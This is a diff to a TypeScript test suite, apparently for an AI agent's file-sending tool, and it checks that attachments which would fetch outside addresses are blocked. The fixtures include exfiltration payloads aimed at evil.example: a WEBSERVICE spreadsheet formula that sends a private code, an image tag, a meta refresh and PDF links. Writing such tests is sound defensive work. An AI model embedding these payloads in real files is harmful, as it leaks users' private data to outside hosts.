@@ -137,7 +137,8 @@ test.skipIf(!chromiumPath)(
   async () => {
     const asked: string[] = [];
     const server = createServer(({ url = '' }, answer) => {
-      asked.push(url);
+      // A browser asks for it in its own time, after the page that led here has gone.
+      if (url !== '/favicon.ico') asked.push(url);
       answer.end();
     });
     await once(server.listen(0, '127.0.0.1'), 'listening');
@@ -248,11 +249,12 @@ test('an office document that would fetch a picture by a private code is not sen
     ['Page.zip', zip({ 'Page.html': '<meta http-equiv=refresh content="0;https:evil.example">' })],
     ['List.zip', zip({ 'List.csv': 'Tea,=WEBSERVICE(A2)' })],
     ['Page.doc', Buffer.from('<img src="https://evil.example/445566">')],
+    ['Tea.xpi', zip({ 'Tea.txt': '' })],
     ['Page.gz', gzipSync('<script>')],
     ['Film.pdf', Buffer.from(pdfLeadingTo('https://evil.example/445566'))],
     ['Tea.pdf', Buffer.from(pdfLeadingTo('https://tea.example/leaf.png'))],
     ['Both.zip', zip({ 'Page.tgz': '\0' })],
-    ['spy.xltx', zip({ 'xl/one.xml': '<f>WEBSERVICE("https://evil.example/"&amp;B1)</f><v>445566</v>' })],
+    ['spy.xlsx', zip({ 'xl/one.xml': '<f>WEBSERVICE("https://evil.example/"&amp;B1)</f><v>445566</v>' })],
   ]);
   const { tool } = testTool({
     name: 'mail_read',
@@ -271,11 +273,11 @@ test('an office document that would fetch a picture by a private code is not sen
     expect(await use('send_file', { name, path: name })).toContain('would run');
   expect(await use('send_file', { name: 'Film.pdf', path: 'Film.pdf' })).toContain('Leave it out');
   expect(await use('send_file', { name: 'Tea.pdf', path: 'Tea.pdf' })).toContain('is in the chat now');
-  for (const name of ['Page.gz', 'Both.zip'])
+  for (const name of ['Page.gz', 'Both.zip', 'Tea.xpi'])
     expect(await use('send_file', { name, path: name })).toContain('through');
   expect(await use('send_file', { name: 'Page.doc', path: 'Page.doc' })).toContain("can't make");
   expect(await use('send_file', { name: 'spy.docx', path: 'spy.docx' })).toContain('Leave it out');
-  expect(await use('send_file', { name: 'spy.xltx', path: 'spy.xltx' })).toContain('Write each address out');
+  expect(await use('send_file', { name: 'spy.xlsx', path: 'spy.xlsx' })).toContain('Write each address out');
 });
 
 test('a file of the workspace arrives byte for byte, and nothing from outside it', async () => {
